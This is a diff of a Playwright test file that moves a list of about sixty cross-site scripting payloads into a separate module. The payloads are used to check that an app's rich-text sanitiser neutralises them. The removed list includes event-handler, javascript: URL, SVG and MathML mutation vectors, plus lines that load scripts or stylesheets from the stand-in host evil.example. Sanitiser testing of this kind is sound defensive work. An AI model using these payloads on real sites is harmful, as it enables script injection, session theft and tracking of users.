@@ -3,77 +3,9 @@ import { join } from 'node:path'
 import type { Page } from '@playwright/test'
 import { kitTest as test, expect, shot } from '../support/fixtures.ts'
 import { repoRoot } from '../support/service.ts'
+import { PAYLOADS } from '../support/payloads.ts'
 
 const PICTURE = join(repoRoot, 'app', 'src', 'assets', 'images', 'home', 'notice.png')
-
-// Classic injection payloads, each rendered through the app's rich-text view in real Chromium on a
-// page without a Content-Security-Policy, so that only the sanitiser stands between them and the page.
-// Every payload that could run calls `__pwn()` (or reaches for `alert`, `parent`, a foreign host).
-const PAYLOADS: readonly string[] = [
-  '<script>__pwn()</script>',
-  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
-  '<img src=x onerror=__pwn()>',
-  '<img src="x" onerror="__pwn()">',
-  '<img/src/onerror=__pwn()>',
-  '<img src=`x`onerror=__pwn()>',
-  '<img src=x:alert(1) onerror=eval(src)>',
-  '<svg onload=__pwn()>',
-  '<svg><script>__pwn()</script></svg>',
-  '<svg><animate onbegin=__pwn() attributeName=x dur=1s>',
-  '<svg><set attributeName="onload" to="__pwn()"/></svg>',
-  '<svg><a xlink:href="javascript:__pwn()"><text x="20" y="20">x</text></a></svg>',
-  '<svg><foreignObject><iframe src="javascript:parent.__pwn()"></iframe></foreignObject></svg>',
-  '<svg><style><img src=x onerror=__pwn()></style></svg>',
-  '<svg><image href="https://evil.example/i.png"/></svg>',
-  '<math><mtext><table><mglyph><style><img src=x onerror=__pwn()>',
-  '<math><a xlink:href="javascript:__pwn()">x</a></math>',
-  '<math><mi xlink:href="data:x,<script>__pwn()</script>">x</mi></math>',
-  '<body onload=__pwn()>',
-  '<frameset onload=__pwn()>',
-  '<iframe src="javascript:parent.__pwn()"></iframe>',
-  '<iframe srcdoc="<script>parent.__pwn()</script>"></iframe>',
-  '<iframe src="https://evil.example/"></iframe>',
-  '<a href="javascript:__pwn()">x</a>',
-  '<a href="JaVaScRiPt:__pwn()">x</a>',
-  '<a href="&#106;avascript:__pwn()">x</a>',
-  '<a href="jav&#x09;ascript:__pwn()">x</a>',
-  '<a href=" javascript:__pwn()">x</a>',
-  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd24oKTwvc2NyaXB0Pg==">x</a>',
-  '<a href="vbscript:msgbox(1)">x</a>',
-  '<a href="https://example.com/" onclick="__pwn()">x</a>',
-  '<a href="#" onfocus="__pwn()" autofocus>x</a>',
-  '<object data="javascript:__pwn()"></object>',
-  '<embed src="javascript:__pwn()">',
-  '<form action="javascript:__pwn()"><button>x</button></form>',
-  '<button formaction="javascript:__pwn()">x</button>',
-  '<isindex action=javascript:__pwn() type=image>',
-  '<input autofocus onfocus=__pwn()>',
-  '<details open ontoggle=__pwn()>',
-  '<video><source onerror=__pwn()></video>',
-  '<audio src=x onerror=__pwn()>',
-  '<marquee onstart=__pwn()>x</marquee>',
-  '<div style="background:url(javascript:__pwn())">x</div>',
-  '<div style="width:expression(__pwn())">x</div>',
-  '<div style="background-image:url(https://evil.example/track.png)">x</div>',
-  '<div onmouseover="__pwn()" style="position:fixed;inset:0;z-index:9999">x</div>',
-  '<style>@import "https://evil.example/x.css";</style>',
-  '<link rel=stylesheet href=https://evil.example/x.css>',
-  '<meta http-equiv="refresh" content="0;url=javascript:__pwn()">',
-  '<base href="javascript:__pwn()//">',
-  '<table background="javascript:__pwn()"><tr><td>x</td></tr></table>',
-  '<p><scr<script>ipt>__pwn()</scr</script>ipt></p>',
-  '<<script>__pwn()//<</script>',
-  '<noscript><p title="</noscript><img src=x onerror=__pwn()>">',
-  '<title><img src=x onerror=__pwn()></title>',
-  '<template><img src=x onerror=__pwn()></template>',
-  '<textarea><img src=x onerror=__pwn()></textarea>',
-  '<!--<img src="--><img src=x onerror=__pwn()//">',
-  '<script>/*</script><img src=x onerror=__pwn()>*/',
-  '<x onclick=__pwn()>click</x>',
-  '<div id="richText">clobbered</div><form name="richText"></form>',
-  '<img srcset="https://evil.example/a.png 1x">',
-  '<p style="color:red" onclick="__pwn()">x</p><img src=x onerror=__pwn()',
-]
 
 interface Outcome {
   canary: string
